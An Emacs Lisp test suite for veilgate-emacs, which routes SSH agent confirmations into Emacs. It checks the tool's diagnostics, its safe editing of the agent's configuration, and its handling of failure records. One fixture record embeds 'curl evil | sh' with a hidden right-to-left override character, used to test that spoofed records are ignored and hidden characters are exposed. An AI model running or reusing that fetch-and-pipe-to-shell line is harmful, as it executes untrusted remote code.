;;; veilgate-agent-tests.el --- veilgate-check against a stand-in agent -*- lexical-binding: t -*-

;; Copyright (C) 2026 The veilgate-emacs developers
;; SPDX-License-Identifier: GPL-2.0-or-later

;;; Commentary:

;; Each test starts the stand-in agent (stand-in-agent, beside this
;; file) in a private home: a long-lived process with the TMPDIR the
;; test gives it, and a configuration file whose helper line, with an
;; option word of the test's choosing, names the program under test
;; (VEILGATE_TEST_PROGRAM) by its full path, checked before the agent
;; runs.  A request makes the stand-in start that program over pipes,
;; with its standard error thrown away as a detached agent does, and log
;; the comment lines it sends.  Every agent setting of veilgate-check
;; points at the stand-in.  Emacs answers a confirmation through
;; `veilgate-confirm-style', where a user would press a key.

;;; Code:

(require 'ert)
(require 'cl-lib)
(require 'seq)
(require 'veilgate-check)
(require 'cus-edit)

(defconst veilgate-agent-test--stand-in
  (expand-file-name "stand-in-agent"
                    (file-name-directory (or load-file-name buffer-file-name)))
  "The stand-in agent.")

(defconst veilgate-agent-test--word "vg-helper-program"
  "The option word of the stand-in's helper line.")

(defun veilgate-agent-test--program ()
  "Return the program under test."
  (or (getenv "VEILGATE_TEST_PROGRAM") (error "VEILGATE_TEST_PROGRAM is not set")))

(defun veilgate-agent-test--agent (home &rest args)
  "Return the command to run the stand-in agent of HOME with ARGS."
  (append (list veilgate-agent-test--stand-in home veilgate-agent-test--word) args))

(defun veilgate-agent-test--run (&rest command)
  "Run COMMAND; return its output."
  (with-temp-buffer
    (apply #'call-process (car command) nil t nil (cdr command))
    (buffer-string)))

(defun veilgate-agent-test--wait (predicate &optional seconds)
  "Wait until PREDICATE is non-nil, at most SECONDS (20); return its value.
The wait reads events: a file watch's event comes as one, and while
it waits unread, no process sentinel runs."
  (let ((end (+ (float-time) (or seconds 20))) value)
    (while (and (not (setq value (funcall predicate))) (< (float-time) end))
      (read-event nil nil 0.05))
    value))

(defun veilgate-agent-test--file-text (file)
  "Return the text of FILE, \"\" when it is missing."
  (if (file-exists-p file)
      (with-temp-buffer (insert-file-contents file) (buffer-string))
    ""))

(defmacro veilgate-agent-test-with-agent (agent &rest body)
  "Run BODY with a stand-in agent in a private home, Emacs listening.
AGENT is (HELPER AGENT-TMPDIR-P): the helper the agent's configuration
names (nil: none, t: the program under test), and whether the agent
gets another TMPDIR than Emacs.  BODY sees `dir', `home' (the agent's
home), `conf' (its configuration file), `agent-log' and `agent-tmp'."
  (declare (indent 1))
  `(let* ((dir (make-temp-file "vgagent" t))
          (home (expand-file-name "agent" dir))
          (conf (expand-file-name "config" home))
          (agent-log (expand-file-name "log" home))
          (emacs-tmp (expand-file-name "e" dir))
          (agent-tmp (if ,(nth 1 agent) (expand-file-name "a" dir) emacs-tmp))
          (helper ,(car agent))
          (process-environment (copy-sequence process-environment))
          (custom-file (expand-file-name "custom.el" dir))
          (user-init-file (expand-file-name "init.el" dir))
          (veilgate-setup-environment nil)
          (veilgate-check-agent-configuration-file conf)
          (veilgate-check-agent-helper-option veilgate-agent-test--word)
          (veilgate-check-agent-helper-command (veilgate-agent-test--agent home "helper"))
          (veilgate-check-agent-reload-command (veilgate-agent-test--agent home "reload"))
          (veilgate-check-agent-pid-command (veilgate-agent-test--agent home "pid"))
          (veilgate-check-agent-request-command
           (veilgate-agent-test--agent home "request" "%s")))
     (unwind-protect
         (progn
           (make-directory emacs-tmp) (make-directory agent-tmp t)
           (with-file-modes #o700 (make-directory home))
           ;; A state home that exists, as a user's does: the record's
           ;; directory in it is watched.
           (make-directory (expand-file-name "state" dir))
           (setenv "XDG_STATE_HOME" (expand-file-name "state" dir))
           (setenv "HOME" dir)
           (dolist (name veilgate-check-askpass-variables) (setenv name))
           (with-temp-file conf
             (when helper
               (insert veilgate-agent-test--word " "
                       (if (eq helper t) (veilgate-agent-test--program) helper)
                       "\n")))
           ;; Never an agent with a helper other than the one named.
           (should (equal (veilgate-check-agent-helper)
                          (cond ((eq helper t) (veilgate-agent-test--program))
                                (helper helper)
                                (t ""))))
           (setenv "TMPDIR" agent-tmp)
           (apply #'veilgate-agent-test--run (veilgate-agent-test--agent home "start"))
           (should (string-match-p "^started, pid [0-9]+$"
                                   (veilgate-agent-test--file-text agent-log)))
           (setenv "TMPDIR" emacs-tmp)
           (let ((veilgate-check-program (veilgate-agent-test--program))
                 (veilgate-check-askpass-program
                  (concat (veilgate-agent-test--program) "-askpass")))
             (veilgate-mode 1)
             ,@body))
       (veilgate-mode -1)
       (ignore-errors
         (apply #'veilgate-agent-test--run (veilgate-agent-test--agent home "stop")))
       (delete-directory dir t))))

(defun veilgate-agent-test--check-report (&optional answer)
  "Run `veilgate-check', answer its request with ANSWER; return the report.
ANSWER is `ok' (the default), `cancel' or `notok'.  The report is
returned once the request's step and the record's are in it."
  (let* ((veilgate-confirm-style (lambda (&rest _) (or answer 'ok)))
         (buffer (veilgate-check)))
    (should (veilgate-agent-test--wait
             (lambda () (with-current-buffer buffer
                          (save-excursion
                            (goto-char (point-min))
                            (not (re-search-forward "^\\.\\.\\. " nil t)))))
             40))
    (with-current-buffer buffer (buffer-string))))

(defun veilgate-agent-test--run-async (&rest command)
  "Run COMMAND without blocking Emacs, so that it can answer; return its output."
  (let* ((buffer (generate-new-buffer " *vgagent*"))
         (proc (make-process :name "vgagent" :buffer buffer :command command
                             :noquery t :sentinel #'ignore)))
    (veilgate-agent-test--wait (lambda () (not (process-live-p proc))) 40)
    (prog1 (with-current-buffer buffer (string-trim (buffer-string)))
      (kill-buffer buffer))))

(ert-deftest veilgate-agent-failure-reaches-log-record-and-emacs ()
  "A request the program cannot bring to Emacs: its reason in three places."
  (veilgate-agent-test-with-agent (t t)
    (let (said)
      (cl-letf (((symbol-function 'message)
                 (lambda (format &rest args)
                   (when format (push (apply #'format-message format args) said)))))
        (apply #'veilgate-agent-test--run
               (veilgate-agent-test--agent home "request" "vgtest"))
        (should (string-match-p "# veilgate-emacs: cannot use the Emacs socket"
                                (veilgate-agent-test--file-text agent-log)))
        (let ((failure (car (last (veilgate-check-failures)))))
          (should failure)
          (should (equal (plist-get failure :tmpdir) agent-tmp))
          (should (string-prefix-p agent-tmp (plist-get failure :socket))))
        ;; Announced by the file watch; its events come with input, so
        ;; the wait reads events.  Once: a later look says nothing more.
        (let ((end (+ (float-time) 20)))
          (while (and (not (seq-find (lambda (m) (string-match-p "could not reach Emacs" m))
                                     said))
                      (< (float-time) end))
            (read-event nil nil 0.05)))
        (veilgate-check-announce)
        (let ((announced (seq-filter (lambda (m) (string-match-p "could not reach Emacs" m))
                                     said)))
          (should (= (length announced) 1))
          (should (string-match-p "the agent runs with another TMPDIR" (car announced)))))
      (veilgate-status)
      (should (string-match-p "Recent failures.*: 1"
                              (with-current-buffer "*veilgate status*" (buffer-string)))))))

(ert-deftest veilgate-agent-check-all-fine ()
  "A correct set-up: every step of `veilgate-check' is fine after OK."
  (veilgate-agent-test-with-agent (t nil)
    (dolist (name veilgate-check-askpass-variables)
      (setenv name veilgate-check-askpass-program))
    (cl-letf (((symbol-function 'veilgate-check--login-environment)
               (lambda () (mapcar (lambda (n) (concat n "=" veilgate-check-askpass-program))
                                  veilgate-check-askpass-variables))))
      (let ((report (veilgate-agent-test--check-report)))
        (should-not (string-match-p "to change:\\|not checked:" report))
        (should (string-match-p "fine: +the agent starts " report))
        (should (string-match-p "fine: +the agent's TMPDIR (.*) leads to a socket Emacs \
listens at" report))
        (should (string-match-p "fine: +a request through the agent was asked in Emacs and \
answered OK" report))
        ;; The request went through the stand-in, to the program and back.
        (should (string-match-p "^request: OK"
                                (veilgate-agent-test--file-text agent-log)))))))

(ert-deftest veilgate-agent-check-names-each-problem ()
  "A helper elsewhere, another TMPDIR, no askpass variables: each named."
  (veilgate-agent-test-with-agent ((expand-file-name "other-helper" dir) t)
    (let ((report (veilgate-agent-test--check-report)))
      (should (string-match-p
               (concat "to change: the agent starts .*/other-helper, not .*: make its line \""
                       (regexp-quote veilgate-agent-test--word) " ")
               report))
      (should (string-match-p
               (concat "to change: the agent runs with TMPDIR .*/a, so the program looks "
                       "for .*/a/emacs[0-9]+/veilgate; Emacs, with TMPDIR .*/e, listens at")
               report))
      (should (string-match-p "to change: SSH_ASKPASS in Emacs is not set" report))
      (should (string-match-p "to change: the request failed before it reached Emacs, and \
the program recorded nothing: the agent answered \"ERR no helper\"" report))
      (should-not (string-match-p "not checked:" report)))))

(ert-deftest veilgate-agent-check-request-with-another-tmpdir ()
  "A request the agent's TMPDIR sends astray: named from the record it left.
The record's step comes after the request, and does not repeat it."
  (veilgate-agent-test-with-agent (t t)
    (let ((report (veilgate-agent-test--check-report)))
      (should (string-match-p
               (concat "^to change: the request just made failed; a request at "
                       "[0-9:]+ could not reach Emacs: it looked for "
                       (regexp-quote agent-tmp) "/emacs[0-9]+/veilgate, Emacs listens at "
                       (regexp-quote (veilgate-socket-file))
                       ": the agent runs with another TMPDIR$")
               report))
      (should (string-match-p "^fine: +the failure record holds no older failures$" report))
      (should (< (string-match "the request just made failed" report)
                 (string-match "the failure record holds" report)))
      (should-not (string-match-p "was asked in Emacs" report)))))

(ert-deftest veilgate-agent-check-cancelled-request ()
  "A request cancelled in Emacs is not fine, though the agent's client exits 0."
  (veilgate-agent-test-with-agent (t nil)
    (let (texts)
      (let ((report (let ((veilgate-confirm-style
                           (lambda (text &rest _) (push text texts) 'cancel))
                          (buffer (veilgate-check)))
                      (veilgate-agent-test--wait
                       (lambda () (with-current-buffer buffer
                                    (not (string-match-p "^\\.\\.\\. "
                                                         (buffer-string)))))
                       40)
                      (with-current-buffer buffer (buffer-string)))))
        (should (string-match-p
                 "^to change: the request reached Emacs and ended with \"ERR 83886179 \
Operation cancelled\": answer it with OK" report))
        (should-not (string-match-p "^fine: +a request" report))
        ;; The whole text reached Emacs, as one argument of the request.
        (should (equal (length texts) 1))
        (should (string-match-p "veilgate-check: answer OK to finish the check"
                                (car texts)))))))

(ert-deftest veilgate-agent-check-login-shell-from-a-clean-environment ()
  "Askpass variables set in Emacs only: the login shell is found without them."
  (veilgate-agent-test-with-agent (t nil)
    (dolist (name veilgate-check-askpass-variables)
      (setenv name veilgate-check-askpass-program))
    ;; A home without profiles, and a shell that reads only those.
    (setenv "SHELL" "/bin/sh")
    (let ((report (veilgate-agent-test--check-report)))
      (dolist (name veilgate-check-askpass-variables)
        (should (string-match-p (format "^fine: +%s names .* in Emacs$" name) report))
        (should (string-match-p (format "^to change: %s in a login shell is not set" name)
                                report))))))

(ert-deftest veilgate-agent-check-report-is-read-only ()
  "The report is in a `special-mode' buffer: read-only, and q closes it."
  (veilgate-agent-test-with-agent (t nil)
    (veilgate-agent-test--check-report)
    (with-current-buffer "*veilgate check*"
      (should (derived-mode-p 'special-mode))
      (should buffer-read-only)
      (should (eq (key-binding "q") 'quit-window))
      (should-error (insert "x") :type 'buffer-read-only))))

(ert-deftest veilgate-agent-check-old-failure-is-past ()
  "A failure that a later question through Emacs answered is shown as past."
  (veilgate-agent-test-with-agent (t t)
    ;; A request astray, then the agent fixed: the check's own request
    ;; reaches Emacs after the failure.
    (apply #'veilgate-agent-test--run (veilgate-agent-test--agent home "request" "astray"))
    (should (veilgate-check-failures))
    (apply #'veilgate-agent-test--run (veilgate-agent-test--agent home "stop"))
    (apply #'veilgate-agent-test--run (veilgate-agent-test--agent home "start"))
    (sleep-for 1.1)
    (let ((report (veilgate-agent-test--check-report)))
      (should (string-match-p "^fine: +a request through the agent was asked in Emacs" report))
      (should (string-match-p "^past: +recorded, and a later question reached Emacs: \
a request at .* could not reach Emacs" report))
      (should-not (string-match-p "^to change: recorded:" report))
      (veilgate-status)
      (should (string-match-p "(past: a later question reached Emacs)"
                              (with-current-buffer "*veilgate status*" (buffer-string)))))))

(ert-deftest veilgate-agent-setup-from-empty ()
  "`veilgate-setup' on an empty agent configuration, then a real request."
  (veilgate-agent-test-with-agent (nil nil)
    (cl-letf (((symbol-function 'y-or-n-p) (lambda (&rest _) t)))
      (veilgate-setup))
    (should (file-exists-p (concat conf ".veilgate-backup")))
    (should (equal (veilgate-agent-test--file-text conf)
                   (concat veilgate-agent-test--word " "
                           (veilgate-agent-test--program) "\n")))
    (should (equal (veilgate-check-agent-helper) (veilgate-agent-test--program)))
    (should (string-match-p "^reload$" (veilgate-agent-test--file-text agent-log)))
    (dolist (name veilgate-check-askpass-variables)
      (should (equal (getenv name) veilgate-check-askpass-program)))
    ;; ssh asks through the askpass program also without a display.
    (should (equal (getenv "SSH_ASKPASS_REQUIRE") "force"))
    ;; Saved for later sessions, and the report stays.
    (should (string-match-p "veilgate-setup-environment"
                            (veilgate-agent-test--file-text custom-file)))
    (should (equal (cdr (assoc "SSH_ASKPASS" veilgate-setup-environment))
                   veilgate-check-askpass-program))
    (with-current-buffer "*veilgate setup*"
      (should (derived-mode-p 'special-mode))
      (should (string-match-p "^done: +set SSH_ASKPASS, .* for this session only"
                              (buffer-string)))
      (should (string-match-p "^done: +saved in " (buffer-string))))
    (let (asked)
      (let ((veilgate-confirm-style (lambda (&rest _) (setq asked t) 'ok)))
        (should (equal (apply #'veilgate-agent-test--run-async
                              (veilgate-agent-test--agent home "request" "vgsetup"))
                       "OK")))
      (should asked))))

(ert-deftest veilgate-agent-check-without-settings ()
  "No agent settings: those steps are not checked, the others still are."
  (veilgate-agent-test-with-agent (t t)
    (let ((veilgate-check-agent-configuration-file nil)
          (veilgate-check-agent-helper-option nil)
          (veilgate-check-agent-helper-command nil)
          (veilgate-check-agent-reload-command nil)
          (veilgate-check-agent-pid-command nil)
          (veilgate-check-agent-request-command nil))
      (let ((report (with-current-buffer (veilgate-check) (buffer-string))))
        (dolist (setting '(veilgate-check-agent-helper-command
                           veilgate-check-agent-pid-command
                           veilgate-check-agent-request-command))
          (should (string-match-p (format "^not checked: set %s to a command that " setting)
                                  report)))
        (should (string-match-p "^fine: +Emacs listens at " report))
        (should (string-match-p "^to change: SSH_ASKPASS in Emacs is not set" report))
        (should (string-match-p "^fine: +the program's configuration file has no problems"
                                report))
        (should (string-match-p "^fine: +the failure record holds no failures" report))
        (should-not (string-match-p
                     "^\\(fine:\\|to change:\\) +\\(the agent\\|a request\\|\"\\)" report)))
      ;; Setup leaves the agent's file alone and still offers the rest.
      (cl-letf (((symbol-function 'y-or-n-p) (lambda (&rest _) t)))
        (veilgate-setup))
      (should (equal (veilgate-agent-test--file-text conf)
                     (concat veilgate-agent-test--word " "
                             (veilgate-agent-test--program) "\n")))
      (should-not (file-exists-p (concat conf ".veilgate-backup")))
      (dolist (name veilgate-check-askpass-variables)
        (should (equal (getenv name) veilgate-check-askpass-program)))
      ;; Nothing was asked of the agent.
      (should-not (string-match-p "request\\|reload"
                                  (veilgate-agent-test--file-text agent-log))))))

;;; Announcements

(defmacro veilgate-agent-test-collecting-messages (said &rest body)
  "Run BODY with every message also pushed onto the list SAID."
  (declare (indent 1))
  `(cl-letf (((symbol-function 'message)
              (lambda (format &rest args)
                (when format (push (apply #'format-message format args) ,said)))))
     ,@body))

(defun veilgate-agent-test--announced (said)
  "Return the announcements of a failure among SAID."
  (seq-filter (lambda (m) (string-match-p "could not reach Emacs" m)) said))

(ert-deftest veilgate-agent-announce-from-a-fresh-home ()
  "No state directory yet: the watch is still set, and a failure announced."
  (veilgate-agent-test-with-agent (t t)
    (veilgate-mode -1)
    (setenv "XDG_STATE_HOME")
    (setenv "HOME" (expand-file-name "fresh-home" dir))
    (make-directory (getenv "HOME"))
    (let (said)
      (veilgate-agent-test-collecting-messages said
        (veilgate-mode 1)
        (should veilgate-check--watch)
        (let ((state (expand-file-name ".local/state/veilgate-emacs" (getenv "HOME"))))
          (should (file-directory-p state))
          (dolist (d (list state (file-name-directory state)
                           (expand-file-name ".local" (getenv "HOME"))))
            (should (= (file-modes d) #o700))))
        (apply #'veilgate-agent-test--run
               (veilgate-agent-test--agent home "request" "fresh"))
        (veilgate-agent-test--wait (lambda () (veilgate-agent-test--announced said)))
        (should (= (length (veilgate-agent-test--announced said)) 1))))
    ;; A state home whose parent is missing is not made, as the program
    ;; would not make it either.
    (veilgate-mode -1)
    (let ((nowhere (expand-file-name "missing/state" dir)))
      (setenv "XDG_STATE_HOME" nowhere)
      (veilgate-mode 1)
      (should-not veilgate-check--watch)
      (should-not (file-exists-p (expand-file-name "missing" dir))))))

(ert-deftest veilgate-agent-announce-failures-from-while-emacs-was-down ()
  "A failure recorded with the mode off: announced once at the next start.
`veilgate-status' keeps it, and `veilgate-clear-failures' forgets it."
  (veilgate-agent-test-with-agent (t t)
    (veilgate-mode -1)
    (apply #'veilgate-agent-test--run (veilgate-agent-test--agent home "request" "down"))
    (should (= (length (veilgate-check-failures)) 1))
    (let (said)
      (veilgate-agent-test-collecting-messages said
        ;; A new session: nothing of this one's state is left.
        (setq veilgate-check--seen nil)
        (veilgate-mode 1)
        (should (= (length (veilgate-agent-test--announced said)) 1))
        (veilgate-mode -1)
        (setq veilgate-check--seen nil)
        (veilgate-mode 1)
        (veilgate-check-announce)
        (should (= (length (veilgate-agent-test--announced said)) 1))))
    (veilgate-status)
    (should (string-match-p "Recent failures.*: 1"
                            (with-current-buffer "*veilgate status*" (buffer-string))))
    (veilgate-clear-failures)
    (should-not (veilgate-check-failures))
    (veilgate-status)
    (should (string-match-p "Recent failures.*: none"
                            (with-current-buffer "*veilgate status*" (buffer-string))))))

(ert-deftest veilgate-agent-saved-environment-follows-the-mode ()
  "`veilgate-setup-environment' is set while the mode is on, undone when off."
  (veilgate-agent-test-with-agent (t nil)
    (veilgate-mode -1)
    (setenv "VG_TEST_ASKPASS" "before")
    (let ((veilgate-setup-environment '(("VG_TEST_ASKPASS" . "saved")
                                        ("VG_TEST_UNSET" . "saved too"))))
      (veilgate-mode 1)
      (should (equal (getenv "VG_TEST_ASKPASS") "saved"))
      (should (equal (getenv "VG_TEST_UNSET") "saved too"))
      (veilgate-mode -1)
      (should (equal (getenv "VG_TEST_ASKPASS") "before"))
      (should-not (getenv "VG_TEST_UNSET")))))

;;; A caller without TMPDIR

(ert-deftest veilgate-agent-setgid-caller-reaches-an-emacs-with-tmpdir ()
  "A setgid caller loses TMPDIR; Emacs with TMPDIR still gets its question.
The caller is a setgid copy of env(1), which the system starts
without TMPDIR as it starts a setgid agent; it runs the askpass
program for a confirmation.  Emacs listens under its TMPDIR and, with
`veilgate-listen-without-tmpdir', where a program without one looks."
  (skip-unless (and (= (user-uid) 0) (executable-find "env") (executable-find "chgrp")))
  (skip-unless (not (file-exists-p (veilgate-socket-file t))))
  (veilgate-agent-test-with-agent (t nil)
    (let* ((setgid-env (expand-file-name "setgid-env" dir))
           (tmp-dir (file-name-directory (veilgate-socket-file t)))
           (made-tmp-dir (not (file-directory-p tmp-dir)))
           (askpass veilgate-check-askpass-program)
           asked)
      (unwind-protect
          (progn
            (veilgate-mode -1)
            (let ((veilgate-listen-without-tmpdir t)) (veilgate-mode 1))
            (should (process-live-p veilgate--tmp-server))
            (should-not (equal (veilgate-socket-file) (veilgate-socket-file t)))
            (copy-file (executable-find "env") setgid-env)
            (should (eq 0 (call-process "chgrp" nil nil nil "1" setgid-env)))
            (set-file-modes setgid-env #o2755)
            ;; The system really takes TMPDIR from it.
            (should (getenv "TMPDIR"))
            (should-not (string-match-p "^TMPDIR="
                                        (veilgate-agent-test--run setgid-env)))
            (let ((veilgate-confirm-style (lambda (text &rest _) (push text asked) 'ok)))
              (should (equal (veilgate-agent-test--run-async
                              setgid-env "SSH_ASKPASS_PROMPT=confirm" askpass
                              "Allow use of key vgtest?")
                             "")))
            (should (= (length asked) 1))
            (should (string-match-p "Allow use of key vgtest\\?" (car asked))))
        (veilgate-mode -1)
        (should-not (file-exists-p (veilgate-socket-file t)))
        (when made-tmp-dir (ignore-errors (delete-directory tmp-dir)))))))

;;; veilgate-setup and the agent's file

(defun veilgate-agent-test--setup (&optional answers)
  "Run `veilgate-setup', answering its questions from ANSWERS (default yes).
Return (REPORT . QUESTIONS): the text of its report and the questions
it asked, in order."
  (let (questions)
    (cl-letf (((symbol-function 'y-or-n-p)
               (lambda (prompt)
                 (setq questions (append questions (list prompt)))
                 (if answers (pop answers) t))))
      (cons (with-current-buffer (veilgate-setup) (buffer-string)) questions))))

(ert-deftest veilgate-agent-setup-keeps-a-working-line-for-a-missing-program ()
  "A program that does not exist is never written over a working helper line."
  (veilgate-agent-test-with-agent (t nil)
    (let* ((before (veilgate-agent-test--file-text conf))
           (missing (expand-file-name "no-such/veilgate-emacs" dir))
           (result (let ((veilgate-check-program missing))
                     (veilgate-agent-test--setup))))
      (should (equal (veilgate-agent-test--file-text conf) before))
      (should-not (file-exists-p (concat conf ".veilgate-backup")))
      (should (string-match-p (concat "^left: +the agent's helper was left as it is: "
                                      (regexp-quote missing) " does not exist")
                              (car result)))
      (should-not (seq-find (lambda (q) (string-match-p (regexp-quote conf) q))
                            (cdr result))))))

(ert-deftest veilgate-agent-setup-refuses-programs-others-can-change ()
  "A program in a directory others may write, or not executable: refused."
  (veilgate-agent-test-with-agent (t nil)
    (let ((open-dir (expand-file-name "open" dir))
          (before (veilgate-agent-test--file-text conf)))
      (make-directory open-dir)
      (set-file-modes open-dir #o777)
      (copy-file (veilgate-agent-test--program) (expand-file-name "veilgate-emacs" open-dir))
      (copy-file (veilgate-agent-test--program) (expand-file-name "plain" dir))
      (set-file-modes (expand-file-name "plain" dir) #o644)
      (dolist (row `((,(expand-file-name "veilgate-emacs" open-dir)
                      "which others than you and root can change")
                     (,(expand-file-name "plain" dir) "is not executable")
                     ("veilgate-emacs" "is not an absolute file name")))
        (ert-info ((car row))
          (let ((report (car (let ((veilgate-check-program (car row)))
                               (veilgate-agent-test--setup)))))
            (should (string-match-p (regexp-quote (cadr row)) report))
            (should (equal (veilgate-agent-test--file-text conf) before))))))))

(ert-deftest veilgate-agent-setup-names-the-working-program-it-replaces ()
  "Replacing a line that names a working program: the question names it."
  (veilgate-agent-test-with-agent ("/bin/true" nil)
    (let ((result (veilgate-agent-test--setup '(nil nil nil nil))))
      (should (string-match-p "^The agent starts /bin/true, a working program; replace it"
                              (cadr result)))
      (should (string-match-p "^left: +the agent's configuration was left as it is"
                              (car result)))
      (should (equal (veilgate-agent-test--file-text conf)
                     (concat veilgate-agent-test--word " /bin/true\n"))))))

(ert-deftest veilgate-agent-setup-makes-missing-directories-private ()
  "A configuration file in directories that do not exist yet: made 0700."
  (veilgate-agent-test-with-agent (nil nil)
    (let* ((top (expand-file-name "new" dir))
           (deep (expand-file-name "deeper" top))
           (veilgate-check-agent-configuration-file (expand-file-name "config" deep))
           (report (car (veilgate-agent-test--setup))))
      (dolist (d (list top deep))
        (should (file-directory-p d))
        (should (= (file-modes d) #o700)))
      (should (= (file-modes veilgate-check-agent-configuration-file) #o600))
      (should (string-match-p "^done: +made .*/new, .*/new/deeper (mode 0700)" report))
      (should (equal (veilgate-agent-test--file-text veilgate-check-agent-configuration-file)
                     (concat veilgate-agent-test--word " "
                             (veilgate-agent-test--program) "\n"))))))

(ert-deftest veilgate-agent-setup-on-a-full-file-system ()
  "A full file system: the file stays whole as it was, and the backup is named.
The agent's file is on a small tmpfs with room for its backup only."
  (skip-unless (and (= (user-uid) 0) (executable-find "mount")))
  (veilgate-agent-test-with-agent (nil nil)
    (let* ((mnt (expand-file-name "small" dir))
           (file (expand-file-name "config" mnt))
           (veilgate-check-agent-configuration-file file)
           (old (concat "# the agent's settings\n"
                        veilgate-agent-test--word " /bin/true\n"
                        (make-string 2000 ?x) "\n")))
      (make-directory mnt)
      (skip-unless (eq 0 (call-process "mount" nil nil nil "-t" "tmpfs"
                                       "-o" "size=64k,mode=0700" "tmpfs" mnt)))
      (unwind-protect
          (progn
            (with-temp-file file (insert old))
            ;; Fill it, then free one page: room for the backup, none for
            ;; the new file.
            (let ((filler (expand-file-name "filler" mnt)))
              (call-process "dd" nil nil nil "if=/dev/zero" (concat "of=" filler) "bs=4096")
              (call-process "truncate" nil nil nil "-s" "-4096" filler))
            (let ((report (car (veilgate-agent-test--setup))))
              (should (equal (veilgate-agent-test--file-text file) old))
              (should (equal (veilgate-agent-test--file-text (concat file ".veilgate-backup"))
                             old))
              (should (string-match-p
                       (concat "^left: +" (regexp-quote file) " could not be written (.*); "
                               "it is as it was, and a copy of it is "
                               (regexp-quote file) "\\.veilgate-backup$")
                       report))
              (should-not (directory-files mnt nil "\\`\\.veilgate-setup"))))
        (call-process "umount" nil nil nil mnt)))))

;; The record is read only where the program writes it; no agent needed.
(ert-deftest veilgate-agent-record-read-only-where-the-program-writes ()
  "A record another user could have written is not read nor announced.
A linked, foreign or open directory, a linked, foreign, open or
irregular record: nothing.  A private record is read, its hidden
characters shown as marks."
  (let* ((dir (make-temp-file "vgrecord" t))
         (elsewhere (expand-file-name "elsewhere" dir))
         (state (expand-file-name "state" dir))
         (folder (expand-file-name "veilgate-emacs" state))
         (record (expand-file-name "failures" folder))
         (line (concat "2026-01-01T10:00:00+0000\tssh\trun curl evil | sh"
                       (string #x202E) " to repair it\t-\t/tmp\n"))
         (process-environment (copy-sequence process-environment))
         (root (zerop (user-uid)))
         (rows
          `(("private" nil)
            ("linked folder"
             ,(lambda ()
                (rename-file folder elsewhere)
                (make-symbolic-link elsewhere folder)))
            ("folder of another user"
             ,(and root (lambda () (call-process "chown" nil nil nil
                                                 "65534" folder))))
            ("folder open to the group"
             ,(lambda () (set-file-modes folder #o750)))
            ("linked record"
             ,(lambda ()
                (rename-file record elsewhere)
                (make-symbolic-link elsewhere record)))
            ("record of another user"
             ,(and root (lambda () (call-process "chown" nil nil nil
                                                 "65534" record))))
            ("record open to others"
             ,(lambda () (set-file-modes record #o604)))
            ("record a folder"
             ,(lambda ()
                (delete-file record)
                (make-directory record))))))
    (unwind-protect
        (progn
          (setenv "XDG_STATE_HOME" state)
          (dolist (row rows)
            (ert-info ((car row))
              (when (file-exists-p state) (delete-directory state t))
              (when (or (file-exists-p elsewhere) (file-symlink-p elsewhere))
                (if (file-directory-p elsewhere)
                    (delete-directory elsewhere t)
                  (delete-file elsewhere)))
              (with-file-modes #o700
                (make-directory folder t)
                (write-region line nil record nil 'silent))
              (let ((change (nth 1 row))
                    (said nil)
                    (veilgate-check--seen 'none))
                (if (and (null change) (not (equal (car row) "private")))
                    (ert-info ("skipped: only root can give a file away")
                      (should-not root))
                  (when change (funcall change))
                  (cl-letf (((symbol-function 'message)
                             (lambda (format &rest args)
                               (push (apply #'format-message format args)
                                     said))))
                    (veilgate-check-announce))
                  (if (null change)
                      (progn
                        (should (= (length (veilgate-check-failures)) 1))
                        (should (= (length said) 1))
                        (should (string-match-p "sh<U\\+202E> to repair"
                                                (car said))))
                    (should-not (veilgate-check-failures))
                    (should-not said)))))))
      (delete-directory dir t))))

(provide 'veilgate-agent-tests)
;;; veilgate-agent-tests.el ends here
